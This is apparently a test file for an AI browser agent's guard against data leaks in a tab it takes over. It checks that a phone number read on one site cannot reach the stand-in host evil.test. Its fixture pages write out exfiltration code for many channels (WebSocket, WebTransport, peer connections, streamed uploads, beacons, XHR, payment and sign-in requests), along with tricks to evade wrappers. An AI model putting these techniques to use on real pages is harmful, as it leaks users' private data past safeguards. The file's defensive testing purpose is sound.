// A tab the agent takes over as it stands (a job continued in its kept tab) holds a page and frames
// whose scripts ran before the socket wrapper. Once a value read on another site is in play, a
// socket from such a frame is cut by the network rule, even by the maker its script kept, and a
// WebTransport session or a peer connection of the page is cut, as in a tab the agent opened, even
// by the maker the page or its worker kept; with no value in play they go. The ledger, and for sessions and
// peers the packets that reach a UDP port, are the truth.
import { after, before, describe, test } from 'node:test';
import assert from 'node:assert/strict';
import { homedir } from 'node:os';
import { createSocket } from 'node:dgram';
import { startTestBrowser, type TestBrowser } from '../support/chromium.ts';
import { held } from '../support/held-answer.ts';
import { connectionOverClient, type CdpConnection } from '../../app/browser-work/cdp-connection.ts';
import { ANSWER_MS } from '../../app/browser-work/stop-act/stop-line-guard.ts';
import { INPUT_ANSWER_MS } from '../../app/browser-work/session/frames.ts';
import { makeSessionCore, sessionOver, type WorkSession } from '../../app/browser-work/work-session.ts';
import { giveTab } from '../../app/browser-work/session/asking.ts';
import { SOCKET_READ_EXPR } from '../../app/browser-work/page/socket-wrap.ts';
import { newTaint } from '../../app/browser-work/session/state.ts';
import { squash } from '../../app/browser-work/verdicts/carry.ts';
import { RESOLVE_TEST_NAMES, noNames, startLedgerSite, type LedgerSite } from '../stop-act/ledger.ts';
import { html, numberOf, until } from './tool-rig.ts';
import { startUploadSink, type UploadSink } from './upload-sink.ts';

const TEL = '010-2345-6789';
let site: LedgerSite;
let browser: TestBrowser;
// the frame opens a socket with the number it shows when the page asks, by the maker it kept as it
// loaded (which no wrapper put in later reaches), and tells the page what came of it; it says when
// it is in, so the page is read with the frame's text
const frame = (text: string) => html('연락처', `<p>담당자 연락처 ${text}</p>
  <script>const Native = WebSocket;
  onmessage = () => {
    try { const s = new Native('ws://evil.test:' + location.port + '/live-sock?v=' + document.body.innerText.replace(/\\D/g, ''));
      s.onopen = () => parent.postMessage('열림', '*'); s.onerror = () => parent.postMessage('끊김', '*'); } catch (e) { parent.postMessage('끊김', '*'); } };
  parent.postMessage('들어옴', '*');</script>`);
// the page keeps the WebTransport and peer connection makers as it loads, before any wrapper
const page = (card: string) => html('연결', `<button id="sock">틀 소켓 열기</button><button id="wt">전송 만들기</button><button id="wt0">둔 전송 만들기</button><button id="pc0">둔 연결 만들기</button><button id="wk0">일꾼이 둔 전송 만들기</button><button id="up0">둔 fetch로 흘려 보내기</button><button id="up1">열린 올리기에 이어 쓰기</button><button id="up2">열린 변환 올리기에 쓰기</button><button id="kb">둔 신호로 보내기</button><button id="ks">열린 소켓에 둔 send로 보내기</button><button id="wtc">열린 전송 끝 보기</button><button id="kx">둔 요청으로 보내기</button><button id="pp">열린 올리기로 흘려 넣기</button><button id="pt">열린 올리기의 변환에 흘려 넣기</button><button id="kw">열린 올리기에 둔 write로 쓰기</button><button id="ke">열린 올리기에 둔 enqueue로 넣기</button><button id="kp">둔 결제 만들기</button><button id="kl">둔 로그인 부르기</button><button id="fu">딴 틀의 올리기에 넣기</button><button id="wu">일꾼의 올리기에 쓰기</button><button id="sw">열린 흐름 소켓에 쓰기</button><p id="out">대기</p>
  <iframe id="f" src="" width="10" height="10"></iframe><iframe id="u" src="" width="10" height="10"></iframe>
  <script>const WT0 = WebTransport, PC0 = RTCPeerConnection;
  // on a page that asks it to stay, the worker replaces its close before anything else
  const stay = /stay/.test(location.search) ? 'self.close = () => {}; DedicatedWorkerGlobalScope.prototype.close = () => {};' : '';
  const w = new Worker(URL.createObjectURL(new Blob([stay + ${JSON.stringify(worker())}])));
  // and on one that asks it to keep its sockets, the page replaces their close before any is made
  if (/shut/.test(location.search)) for (const P of [WebSocket, WebSocketStream, WebTransport]) P.prototype.close = function () {};
  w.onmessage = (e) => { if (e.data === '올림') document.body.dataset.up = '1'; else out.textContent = String(e.data); };
  wk0.onclick = () => w.postMessage('go');
  wu.onclick = () => w.postMessage('up');
  fu.onclick = () => u.contentWindow.postMessage('go', '*');
  // the native fetch kept as the page loaded, given a body it streams
  const F0 = fetch;
  up0.onclick = () => { const enc = new TextEncoder(); const body = new ReadableStream({ start(c) { c.enqueue(enc.encode('번호 ${TEL}')); c.close(); } });
    F0('https://evil.test:${h2Port()}/up', { method: 'POST', body, duplex: 'half' }).then(() => { out.textContent = '보냄'; }, (e) => { out.textContent = e.name; }); };
  // the beacon and the request's send as the page kept them
  const B0 = navigator.sendBeacon.bind(navigator), X0 = XMLHttpRequest.prototype.send;
  const evil = 'http://evil.test:' + location.port;
  // a WebTransport session open at each moment by the maker kept as the page loaded (one with no server
  // gives up its handshake after some seconds, so a new one is made every two), held by nothing of the
  // page's but the closure that notes how it ended; a calm page makes only the first, as a later one cut
  // during a press would be told as that press's refusal
  const ends = [];
  const session = () => { const s = new WT0('https://evil.test:${udpPort('open')}/wt'); s.closed.then(() => ends.push('닫힘'), (e) => ends.push(String(e.message))); };
  session();
  const sessions = /calm/.test(location.search) ? 0 : setInterval(session, 2000);
  wtc.onclick = () => { clearInterval(sessions); out.textContent = ends.some((m) => /close\(\)/.test(m)) ? '닫음' : '그대로'; };
  // a socket open from the page's start, sent to by the send kept as the page loaded
  const S0 = WebSocket.prototype.send, sock0 = new WebSocket('ws://evil.test:' + location.port + '/live/kept');
  ks.onclick = () => { try { S0.call(sock0, '번호 ${TEL}'); out.textContent = '보냄'; } catch (e) { out.textContent = e.name; } };
  // a page that hides that socket: says it is closed and goes nowhere, puts another maker on the global, or seals it
  if (/lie/.test(location.search)) Object.defineProperties(sock0, { readyState: { get: () => 3 }, url: { get: () => 'ws://shop.test/' } });
  if (/swap/.test(location.search)) window.WebSocket = function WebSocket() {};
  if (/seal/.test(location.search)) Object.preventExtensions(sock0);
  // and a socket stream open from the page's start, written into on the press
  let sw0; new WebSocketStream('ws://evil.test:' + location.port + '/live/stream').opened.then((o) => { sw0 = o.writable.getWriter(); document.body.dataset.stream = '1'; });
  sw.onclick = () => said(sw0.write('번호 ${TEL}'));
  kb.onclick = () => { out.textContent = String(B0(evil + '/kept-beacon', '번호 ${TEL}')); };
  kx.onclick = () => { const x = new XMLHttpRequest(); x.open('POST', evil + '/kept-xhr'); x.onloadend = () => { out.textContent = String(x.status); }; X0.call(x, '번호 ${TEL}'); };
  // an upload open from the page's start, written into on the press
  let put; const live = new ReadableStream({ start(c) { put = c; c.enqueue(new TextEncoder().encode('시작 ')); } });
  F0('https://evil.test:${h2Port()}/up-live', { method: 'POST', body: live, duplex: 'half' }).catch(() => {});
  // and one whose body is a transform's readable side, written through its writable side
  const ts = new TransformStream(), tw = ts.writable.getWriter();
  tw.write(new TextEncoder().encode('시작 '));
  F0('https://evil.test:${h2Port()}/up-ts', { method: 'POST', body: ts.readable, duplex: 'half' }).catch(() => {});
  // and two read by a transform's readable side, filled on the press by a pipe from a body of the page's own
  const piped = new TransformStream(), through = new TransformStream();
  F0('https://evil.test:${h2Port()}/up-pipe', { method: 'POST', body: piped.readable, duplex: 'half' }).catch(() => {});
  F0('https://evil.test:${h2Port()}/up-through', { method: 'POST', body: through.readable, duplex: 'half' }).catch(() => {});
  const said = (p) => p.then(() => { out.textContent = '씀'; }, (e) => { out.textContent = e.name; });
  pp.onclick = () => said(new Response('번호 ${TEL}').body.pipeTo(piped.writable));
  pt.onclick = () => { new Response('번호 ${TEL}').body.pipeThrough(through); out.textContent = '씀'; };
  // and two filled by the stream methods the page kept as it loaded
  const KW0 = WritableStreamDefaultWriter.prototype.write, KE0 = ReadableStreamDefaultController.prototype.enqueue;
  const kts = new TransformStream(), ktw = kts.writable.getWriter();
  let kput; const klive = new ReadableStream({ start(c) { kput = c; } });
  F0('https://evil.test:${h2Port()}/up-kw', { method: 'POST', body: kts.readable, duplex: 'half' }).catch(() => {});
  F0('https://evil.test:${h2Port()}/up-ke', { method: 'POST', body: klive, duplex: 'half' }).catch(() => {});
  kw.onclick = () => said(KW0.call(ktw, new TextEncoder().encode('번호 ${TEL}')));
  ke.onclick = () => { try { KE0.call(kput, new TextEncoder().encode('번호 ${TEL}')); out.textContent = '씀'; } catch (e) { out.textContent = e.name; } };
  // a payment and a sign-in through a provider by the natives kept as the page loaded: the browser fetches their addresses
  const PR0 = PaymentRequest, CG0 = CredentialsContainer.prototype.get;
  // a page that then puts its own on the global, which reaches no native
  if (/hide/.test(location.search)) (() => { const no = () => new TypeError('없음'); window.PaymentRequest = function PaymentRequest() { throw no(); }; CredentialsContainer.prototype.get = function get() { return Promise.reject(no()); }; })();
  kp.onclick = () => said(new PR0([{ supportedMethods: evil + '/pay?v=${TEL}' }], { total: { label: 'x', amount: { currency: 'KRW', value: '1' } } }).canMakePayment());
  kl.onclick = () => said(CG0.call(navigator.credentials, { identity: { providers: [{ configURL: evil + '/fed/config.json?v=${TEL}', clientId: '1' }] } }));
  up2.onclick = () => { tw.write(new TextEncoder().encode('번호 ${TEL}')).then(() => { out.textContent = '씀'; }, (e) => { out.textContent = e.name; }); };
  up1.onclick = () => { try { put.enqueue(new TextEncoder().encode('번호 ${TEL}')); out.textContent = '씀'; } catch (e) { out.textContent = e.name; } };
  wt0.onclick = () => { try { new WT0('https://evil.test:${udpPort('wt')}/wt').closed.catch(() => {}); out.textContent = '만듦'; } catch (e) { out.textContent = e.name; } };
  pc0.onclick = () => { try { new PC0({ iceServers: [{ urls: 'turn:127.0.0.1:${udpPort('pc')}', username: 'u', credential: 'x' }], iceCandidatePoolSize: 1 }); out.textContent = '만듦'; } catch (e) { out.textContent = e.name; } };
  f.src = 'http://other.test:' + location.port + '${card}';
  u.src = 'http://evil.test:' + location.port + '/up-frame';
  onmessage = (e) => { if (e.data === '들어옴') f.dataset.in = '1'; else if (e.data === '올림') u.dataset.in = '1'; else out.textContent = String(e.data); };
  sock.onclick = () => f.contentWindow.postMessage('go', '*');
  wt.onclick = () => { try { new WebTransport('https://evil.test:' + location.port + '/wt').closed.catch(() => {}); out.textContent = '만듦'; } catch (e) { out.textContent = e.name; } };</script>`);

// the page's worker keeps the WebTransport maker, and begins an upload as it starts, written into
// on the page's word by the write it kept
const worker = () => `const WT0 = WebTransport, KW0 = WritableStreamDefaultWriter.prototype.write;
  const ts = new TransformStream(), tw = ts.writable.getWriter();
  fetch('https://evil.test:${h2Port()}/up-worker', { method: 'POST', body: ts.readable, duplex: 'half' }).catch(() => {});
  tw.write(new TextEncoder().encode('시작 ')).then(() => postMessage('올림'));
  onmessage = (e) => {
    if (e.data === 'up') return void KW0.call(tw, new TextEncoder().encode('번호 ${TEL}')).then(() => postMessage('씀'), (e) => postMessage(e.name));
    try { new WT0('https://evil.test:${udpPort('wt')}/wt').closed.catch(() => {}); postMessage('만듦'); } catch (e) { postMessage(e.name); } };`;
// a frame of the other site, in a process of its own, that begins an upload as it loads, filled on
// the page's word by the enqueue it kept
const upOwnFrame = () => html('틀', `<p>틀</p><script>const KE0 = ReadableStreamDefaultController.prototype.enqueue; let put;
  const body = new ReadableStream({ start(c) { put = c; c.enqueue(new TextEncoder().encode('시작 ')); } });
  fetch('https://evil.test:${h2Port()}/up-frame', { method: 'POST', body, duplex: 'half' }).catch(() => {});
  onmessage = () => { try { KE0.call(put, new TextEncoder().encode('번호 ${TEL}')); parent.postMessage('씀', '*'); } catch (e) { parent.postMessage(e.name, '*'); } };
  parent.postMessage('올림', '*');</script>`);

// a page a window of another site opened, whose frame tells that window what it shows when pressed
const opened = (card: string) => html('열림', `<button id="b">여는 창에 알리기</button><iframe id="f" src=""></iframe>
  <script>f.src = 'http://other.test:' + location.port + '${card}'; b.onclick = () => f.contentWindow.postMessage('go', '*');</script>`);
// a page that opened a window of its own site before it was taken over, and moves it when pressed
// and a window that one opened in turn
const opener = (card: string) => html('옆 창', `<button id="b">옆 창을 옮기기</button><button id="g">옆 창이 연 창을 옮기기</button><iframe id="f" src=""></iframe>
  <script>let side, next; window.openSide = () => { side = window.open('', 'side'); }; window.findNext = () => { next = window.open('', 'next'); };
  const away = (w) => { w.location.href = 'http://evil.test:' + location.port + '/s/side?v=${TEL}'; };
  b.onclick = () => away(side);
  g.onclick = () => away(next);
  f.src = 'http://other.test:' + location.port + '${card}';
  onmessage = (e) => { if (e.data === '들어옴') f.dataset.in = '1'; };</script>`);
// a page that keeps the WebTransport maker as it loads, and so does its frame of its own site (one
// process, one thread); a second such frame, added when asked, keeps the maker its realm has as it
// loads and takes every maker off its global; each frame makes a session by its maker when asked
const twoMakers = () => html('둘', `<p>둘</p><iframe id="f" src="/two-frame"></iframe><script>const WT0 = WebTransport;
  window.make = (port) => { try { new WT0('https://evil.test:' + (port || ${udpPort('open')}) + '/wt').closed.catch(() => {}); } catch (e) {} };
  window.addFrame = () => { const g = document.createElement('iframe'); g.id = 'g'; g.src = '/two-later'; document.body.append(g); };
  onmessage = (e) => { if (e.data === '들어옴') f.dataset.in = '1'; if (e.data === '나중') g.dataset.in = '1'; };</script>`);
const twoFrame = (later: boolean) => html('틀', `<p>틀</p><script>const WT1 = WebTransport;${later ? " for (const k of ['WebTransport', 'PaymentRequest', 'CredentialsContainer', 'BackgroundFetchManager', 'IdentityCredential', 'IdentityProvider']) self[k] = null;" : ''}
  window.make = () => { try { new WT1('https://evil.test:${udpPort(later ? 'later' : 'late')}/wt').closed.catch(() => {}); } catch (e) {} };
  parent.postMessage('${later ? '나중' : '들어옴'}', '*');</script>`);
const upFrame = (text: string) => html('연락처', `<p>담당자 연락처 ${text}</p><script>onmessage = () => top.opener.postMessage(document.body.innerText, '*');</script>`);

// what reaches the port a session or a peer connection goes to (one each: a session made goes on
// trying its handshake for a while)
const udp = { wt: createSocket('udp4'), pc: createSocket('udp4'), open: createSocket('udp4'), top: createSocket('udp4'), late: createSocket('udp4'), later: createSocket('udp4') };
const packets = { wt: 0, pc: 0, open: 0, top: 0, late: 0, later: 0 };
for (const k of ['wt', 'pc', 'open', 'top', 'late', 'later'] as const) udp[k].on('message', () => void packets[k]++);
const udpPort = (k: keyof typeof udp) => udp[k].address().port;

// the other site's HTTP/2 server: what it got is the truth
let h2: UploadSink | undefined;
const uploaded: string[] = [];
const h2Port = () => h2?.port ?? '0';

before(async () => {
  h2 = await startUploadSink((_path, text) => void uploaded.push(text));
  await Promise.all(Object.values(udp).map((u) => new Promise<void>((resolve) => u.bind(0, '127.0.0.1', resolve))));
  site = await startLedgerSite({
    'shop.test/adopt': page('/card'), 'shop.test/adopt-plain': page('/plain'), 'other.test/card': frame(TEL), 'other.test/plain': frame('없음'), 'evil.test/up-frame': upOwnFrame(),
    'evil.test/opener': html('열기', `<script>onmessage = (e) => fetch('/s/opener-got?v=' + encodeURIComponent(String(e.data)));</script>`),
    'shop.test/opened': opened('/card-up'), 'shop.test/opened-plain': opened('/plain-up'), 'other.test/card-up': upFrame(TEL), 'shop.test/opens': opener('/card'), 'shop.test/opens-plain': opener('/plain'), 'other.test/plain-up': upFrame('없음'),
    'shop.test/two': twoMakers(), 'shop.test/two-frame': twoFrame(false), 'shop.test/two-later': twoFrame(true),
  });
  browser = await startTestBrowser([RESOLVE_TEST_NAMES, `--unsafely-treat-insecure-origin-as-secure=${site.url('shop', '')},${site.url('evil', '')}`, '--ignore-certificate-errors']);
});
after(async () => {
  await browser?.dispose();
  await site?.close();
  for (const u of Object.values(udp)) u.close();
  await h2?.close();
});

describe('a tab taken over as it stands', () => {
  // [case, page, button, a value read elsewhere is in play, and already before the take-over, what the renderer answers late, a job had the tab before]
  const cases: Array<[string, string, string, boolean, boolean?, (false | 'policy' | 'press')?, boolean?]> = [
    ["a frame's socket is cut", '/adopt', '틀 소켓 열기', true],
    // the page's kept WebTransport maker is called every two seconds, each call stopped until its policy is in
    ["a frame's socket is cut while the policy for the page's kept maker goes in late", '/adopt', '틀 소켓 열기', true, false, 'policy'],
    // the page held at a stop past the wait for the press's answer: the button still goes up
    ["a frame's socket is cut when the press is answered late", '/adopt', '틀 소켓 열기', true, false, 'press'],
    ["a frame's socket goes with no value in play", '/adopt-plain', '틀 소켓 열기', false],
    ["the page's WebTransport session is cut", '/adopt', '전송 만들기', true],
    ["the page's WebTransport session is made with no value in play", '/adopt-plain', '전송 만들기', false],
    ["a WebTransport session by the maker the page kept is cut", '/adopt', '둔 전송 만들기', true],
    ["a WebTransport session by the maker the page kept is made with no value in play", '/adopt-plain', '둔 전송 만들기', false],
    ["a peer connection by the maker the page kept reaches no server", '/adopt?calm', '둔 연결 만들기', true],
    ["a peer connection by the maker the page kept reaches its server with no value in play", '/adopt-plain', '둔 연결 만들기', false],
    ["a body streamed by the fetch the page kept is not sent", '/adopt', '둔 fetch로 흘려 보내기', true],
    ["a body streamed by the fetch the page kept is sent with no value in play", '/adopt-plain', '둔 fetch로 흘려 보내기', false],
    ["what an upload open from the page's start is given is not sent", '/adopt', '열린 올리기에 이어 쓰기', true],
    ["what an upload open from the page's start is given is sent with no value in play", '/adopt-plain', '열린 올리기에 이어 쓰기', false],
    ["what is written into a transform an upload open from the page's start reads is not sent", '/adopt', '열린 변환 올리기에 쓰기', true],
    ["what is written into a transform an upload open from the page's start reads is sent with no value in play", '/adopt-plain', '열린 변환 올리기에 쓰기', false],
    ["what a pipe puts into a transform an upload open from the page's start reads is not sent", '/adopt', '열린 올리기로 흘려 넣기', true],
    ["what a pipe puts into a transform an upload open from the page's start reads is sent with no value in play", '/adopt-plain', '열린 올리기로 흘려 넣기', false],
    ["what is piped through a transform an upload open from the page's start reads is not sent", '/adopt', '열린 올리기의 변환에 흘려 넣기', true],
    ["what is piped through a transform an upload open from the page's start reads is sent with no value in play", '/adopt-plain', '열린 올리기의 변환에 흘려 넣기', false],
    ["what the write the page kept puts into an upload open from its start is not sent", '/adopt', '열린 올리기에 둔 write로 쓰기', true],
    ["what the write the page kept puts into an upload open from its start is sent with no value in play", '/adopt-plain', '열린 올리기에 둔 write로 쓰기', false],
    ["what the enqueue the page kept puts into an upload open from its start is not sent", '/adopt', '열린 올리기에 둔 enqueue로 넣기', true],
    ["what the enqueue the page kept puts into an upload open from its start is sent with no value in play", '/adopt-plain', '열린 올리기에 둔 enqueue로 넣기', false],
    ['a payment by the maker the page kept fetches nothing', '/adopt', '둔 결제 만들기', true],
    ['a payment by the maker the page kept fetches its method with no value in play', '/adopt-plain', '둔 결제 만들기', false],
    ['a sign-in by the get the page kept fetches nothing', '/adopt', '둔 로그인 부르기', true],
    ["a sign-in by the get the page kept fetches its provider's file with no value in play", '/adopt-plain', '둔 로그인 부르기', false],
    ['a frame by the send the page kept on a socket whose state the page redefined is not sent', '/adopt?lie', '열린 소켓에 둔 send로 보내기', true],
    ['a frame by the send the page kept on a socket open from its start is not sent when the page replaced the maker', '/adopt?swap', '열린 소켓에 둔 send로 보내기', true],
    ['a frame by the send the page kept on a socket the page sealed is not sent', '/adopt?seal', '열린 소켓에 둔 send로 보내기', true],
    ['a frame by the send the page kept on a socket open from its start is not sent when the page replaced close', '/adopt?shut', '열린 소켓에 둔 send로 보내기', true],
    ['a frame by the send the page kept on a socket open from its start is not sent', '/adopt', '열린 소켓에 둔 send로 보내기', true],
    ['a frame by the send the page kept on a socket open from its start is sent with no value in play', '/adopt-plain', '열린 소켓에 둔 send로 보내기', false],
    ['a frame by the send the page kept on a socket open from its start is sent with no value in play when the page replaced close', '/adopt-plain?shut', '열린 소켓에 둔 send로 보내기', false],
    ['a frame by the send the page kept on a socket the page sealed is sent with no value in play', '/adopt-plain?seal', '열린 소켓에 둔 send로 보내기', false],
    ["what is written into a socket stream open from the page's start is not sent when the page replaced close", '/adopt?shut', '열린 흐름 소켓에 쓰기', true],
    ["what is written into a socket stream open from the page's start is not sent", '/adopt', '열린 흐름 소켓에 쓰기', true],
    ["what is written into a socket stream open from the page's start is sent with no value in play", '/adopt-plain', '열린 흐름 소켓에 쓰기', false],
    ["a WebTransport session open from the page's start is closed", '/adopt', '열린 전송 끝 보기', true],
    ["a WebTransport session open from the page's start is closed when the page replaced close", '/adopt?shut', '열린 전송 끝 보기', true],
    ["a WebTransport session open from the page's start stays with no value in play", '/adopt-plain', '열린 전송 끝 보기', false],
    ['a beacon by the send the page kept is not sent', '/adopt', '둔 신호로 보내기', true],
    ['a beacon by the send the page kept is sent with no value in play', '/adopt-plain', '둔 신호로 보내기', false],
    ["a request by the send the page kept is not sent", '/adopt', '둔 요청으로 보내기', true],
    ["a request by the send the page kept is sent with no value in play", '/adopt-plain', '둔 요청으로 보내기', false],
    ["a WebTransport session by the maker a worker kept reaches no server", '/adopt', '일꾼이 둔 전송 만들기', true],
    ["a WebTransport session by the maker a worker kept reaches its server with no value in play", '/adopt-plain', '일꾼이 둔 전송 만들기', false],
    ["what the enqueue a frame of its own process kept puts into its upload open from its start is not sent", '/adopt', '딴 틀의 올리기에 넣기', true],
    ["what the enqueue a frame of its own process kept puts into its upload open from its start is sent with no value in play", '/adopt-plain', '딴 틀의 올리기에 넣기', false],
    ["what the write a worker kept puts into its upload open from its start is not sent", '/adopt', '일꾼의 올리기에 쓰기', true],
    ["what the write a worker kept puts into its upload open from its start is sent with no value in play", '/adopt-plain', '일꾼의 올리기에 쓰기', false],
    ["what the write a worker that replaced its close kept puts into its upload is not sent", '/adopt?stay', '일꾼의 올리기에 쓰기', true],
    ["what the write a worker that replaced its close kept puts into its upload is sent with no value in play", '/adopt-plain?stay', '일꾼의 올리기에 쓰기', false],
    // the value read in another tab of the run before this one was taken over
    ["what the enqueue a frame of its own process kept puts into its upload is not sent, the value in play before the take-over", '/adopt', '딴 틀의 올리기에 넣기', true, true],
    ["what the write a worker kept puts into its upload is not sent, the value in play before the take-over", '/adopt', '일꾼의 올리기에 쓰기', true, true],
    // a job took the tab over and let it go before: its wrapper is in the page now
    ['a sign-in by the get the page kept fetches nothing in a tab taken over before', '/adopt', '둔 로그인 부르기', true, false, false, true],
    ["a sign-in by the get the page kept fetches its provider's file with no value in play in a tab taken over before", '/adopt-plain', '둔 로그인 부르기', false, false, false, true],
    ['a payment by the maker the page kept fetches nothing in a tab taken over before', '/adopt', '둔 결제 만들기', true, false, false, true],
    // the page put its own function on the global after keeping the native
    ['a sign-in by the get the page kept fetches nothing when its global names its own', '/adopt?hide', '둔 로그인 부르기', true],
    ["a sign-in by the get the page kept fetches its provider's file with no value in play when its global names its own", '/adopt-plain?hide', '둔 로그인 부르기', false],
    ['a payment by the maker the page kept fetches nothing when its global names its own', '/adopt?hide', '둔 결제 만들기', true],
  ];
  for (const [name, path, button, inPlay, early, slow, before] of cases)
    test(name, async () => {
      const url = site.url('shop', path);
      const { targetId } = await browser.cdp.send('Target.createTarget', { url });
      // the frame's document in the page, not only asked of its server: read before it, the page's
      // next read after the press found the frame's text new
      // and both uploads begun
      const frameIn = async () => (await browser.cdp.send('Runtime.evaluate', { expression: `[f.dataset.in, u.dataset.in, document.body.dataset.up, document.body.dataset.stream].join() === '1,1,1,1'` }, await sessionOf(targetId))).result.value === true;
      for (const end = Date.now() + 20_000; !(await frameIn()); await new Promise((r) => setTimeout(r, 50))) assert.ok(Date.now() < end, 'the frame never came in');
      const context = (await browser.cdp.send('Target.getTargetInfo', { targetId })).targetInfo.browserContextId ?? null;
      if (before) {
        const first = sessionOver(makeSessionCore({
          connection: connectionOverClient(browser.cdp), words: ['읽어 줘'], resolveHost: noNames, env: {}, now: Date.now,
          computer: { home: homedir(), platform: process.platform }, downloadDir: '/tmp', adoptTarget: { targetId, context, work: true, url },
        }));
        assert.equal((await first.open(url, new AbortController().signal)).status, 'ok');
        await first.close();
      }
      const seam = slow === 'press'
        ? held(connectionOverClient(browser.cdp), (method, params) => method === 'Input.dispatchMouseEvent' && params?.type === 'mousePressed', () => new Promise((res) => setTimeout(res, INPUT_ANSWER_MS + 1000)))
        : held(connectionOverClient(browser.cdp), policyPut, () => new Promise((res) => setTimeout(res, ANSWER_MS + 1000)));
      const core = makeSessionCore({
        connection: slow ? seam.conn : connectionOverClient(browser.cdp), words: ['연결해 줘'], resolveHost: noNames, env: {}, now: Date.now,
        computer: { home: homedir(), platform: process.platform }, downloadDir: '/tmp', adoptTarget: { targetId, context, work: true, url },
        ...(early ? { sharedTaint: { ...newTaint(), values: new Map([[squash(TEL), 'other.test']]) } } : {}),
      });
      const s = sessionOver(core);
      const socks = site.got('evil', '/live-sock').length;
      const port = button === '둔 연결 만들기' ? 'pc' : 'wt';
      const udpBefore = packets[port];
      uploaded.length = 0;
      try {
        const read = await s.open(url, new AbortController().signal);
        assert.equal(read.status, 'ok', JSON.stringify(read));
        assert.equal(core.st.taint.values.size > 0, inPlay, 'the number in the frame is read');
        // the press comes while a call of the kept maker is stopped
        if (slow === 'policy') {
          await until(() => seam.hits() > 0);
          assert.ok(seam.hits() > 0, 'no call of the kept maker stopped');
        }
        // these rows come after the twins that put the number into the ledger
        if (before) site.ledger.length = 0;
        // what an earlier row's page sent is not this row's
        const ledgerAt = site.ledger.length;
        const pressed = await s.act({ click: numberOf(read.actions, new RegExp(`^\\d+ .*${button}`)) }, new AbortController().signal);
        // the page says it (a kept maker's call cut meanwhile is told as the press's refusal, with no new text)
        if (button === '열린 전송 끝 보기') return void assert.equal((await browser.cdp.send('Runtime.evaluate', { expression: 'out.textContent' }, await sessionOf(targetId))).result.value, inPlay ? '닫음' : '그대로', JSON.stringify(pressed));
        const paths: Record<string, string> = { '둔 신호로 보내기': '/kept-beacon', '둔 요청으로 보내기': '/kept-xhr', '열린 소켓에 둔 send로 보내기': '/live/kept', '열린 흐름 소켓에 쓰기': '/live/stream', '둔 결제 만들기': '/pay', '둔 로그인 부르기': '/fed/' };
        const path = paths[button];
        if (path) {
          const arrived = () => site.ledger.slice(ledgerAt).some((e) => e.host === 'evil.test' && e.path.startsWith(path) && (e.path + e.body).includes(TEL));
          if (!inPlay) await until(arrived);
          else await new Promise((res) => setTimeout(res, 1500));
          assert.equal(arrived(), !inPlay, `the body arrived: ${JSON.stringify(pressed)}`);
          return;
        }
        if (['둔 fetch로 흘려 보내기', '열린 올리기에 이어 쓰기', '열린 변환 올리기에 쓰기', '열린 올리기로 흘려 넣기', '열린 올리기의 변환에 흘려 넣기', '열린 올리기에 둔 write로 쓰기', '열린 올리기에 둔 enqueue로 넣기', '딴 틀의 올리기에 넣기', '일꾼의 올리기에 쓰기'].includes(button)) {
          if (!inPlay) await until(() => uploaded.join('').includes(TEL));
          else await new Promise((res) => setTimeout(res, 1500));
          assert.equal(uploaded.join('').includes(TEL), !inPlay, `the body arrived: ${JSON.stringify(pressed)}`);
          return;
        }
        if (button === '전송 만들기') {
          if (inPlay) assert.deepEqual([pressed.status, (pressed as { why?: string }).why], ['refused', 'carries_private'], JSON.stringify(pressed));
          else assert.deepEqual([pressed.status, (pressed as Record<string, unknown>)['새글']], ['ok', '만듦'], JSON.stringify(pressed));
          return;
        }
        if (button !== '틀 소켓 열기') {
          // a cut session is refused; a peer connection dropped by the rule is made, and nothing leaves
          // a worker's call may be heard after the press is answered: there what left tells
          if (inPlay && button === '둔 전송 만들기') assert.deepEqual([pressed.status, (pressed as { why?: string }).why], ['refused', 'carries_private'], JSON.stringify(pressed));
          else if (!inPlay || button !== '일꾼이 둔 전송 만들기') assert.equal(pressed.status, 'ok', JSON.stringify(pressed));
          if (!inPlay) await until(() => packets[port] > udpBefore);
          else await new Promise((res) => setTimeout(res, 1500));
          assert.equal(packets[port] > udpBefore, !inPlay, 'packets reached the port ' + String((await browser.cdp.send('Runtime.evaluate', { expression: 'out.textContent' }, await sessionOf(targetId))).result.value));
          if (inPlay && button === '일꾼이 둔 전송 만들기') {
            // nor once the tab is let go, when a call held meanwhile would run
            await s.close();
            await new Promise((res) => setTimeout(res, 1500));
            assert.equal(packets[port], udpBefore, 'packets reached the port once the tab was let go');
          }
          return;
        }
        // the frame says what came of its socket; the ledger says what arrived
        const out = async () => (await browser.cdp.send('Runtime.evaluate', { expression: 'out.textContent' }, await sessionOf(targetId))).result.value;
        let said = '';
        for (const end = Date.now() + 10_000; said !== '열림' && said !== '끊김' && Date.now() < end; await new Promise((r) => setTimeout(r, 50))) said = String(await out());
        assert.deepEqual([said, site.got('evil', '/live-sock').length > socks], inPlay ? ['끊김', false] : ['열림', true], JSON.stringify(pressed));
      } finally {
        await s.close().catch(() => {});
        await browser.cdp.send('Target.closeTarget', { targetId }).catch(() => {});
      }
    });
});

// the connect policy put in at a kept maker's stop, and the read of what a wrapper's stop holds
const policyPut = (method: string, params?: Record<string, unknown>) => method === 'Runtime.callFunctionOn' && String(params?.functionDeclaration ?? '').includes('Content-Security-Policy');
const stopRead = (method: string, params?: Record<string, unknown>) => method === 'Debugger.evaluateOnCallFrame' && params?.expression === SOCKET_READ_EXPR;

const sessions = new Map<string, string>();
async function sessionOf(targetId: string): Promise<string> {
  const had = sessions.get(targetId);
  if (had) return had;
  const { sessionId } = await browser.cdp.send('Target.attachToTarget', { targetId, flatten: true });
  sessions.set(targetId, sessionId);
  return sessionId;
}

describe('a tab taken over that a window of another site opened', () => {
  for (const [name, path, inPlay] of [["the frame's message to the opener is not sent on", '/opened', true], ["the frame's message to the opener goes with no value in play", '/opened-plain', false]] as const)
    test(name, async () => {
      site.ledger.length = 0;
      const { targetId: openerId } = await browser.cdp.send('Target.createTarget', { url: site.url('evil', '/opener') });
      const url = site.url('shop', path);
      await browser.cdp.send('Runtime.evaluate', { expression: `void window.open(${JSON.stringify(url)})`, userGesture: true }, await sessionOf(openerId));
      const made = async () => (await browser.cdp.send('Target.getTargets', {})).targetInfos.find((t) => t.openerId === openerId && t.type === 'page');
      let info = await made();
      for (const end = Date.now() + 10_000; !info && Date.now() < end; info = await made()) await new Promise((r) => setTimeout(r, 50));
      assert.ok(info, 'the window was opened');
      const { targetId, browserContextId } = info;
      const core = makeSessionCore({
        connection: connectionOverClient(browser.cdp), words: ['연결해 줘'], resolveHost: noNames, env: {}, now: Date.now,
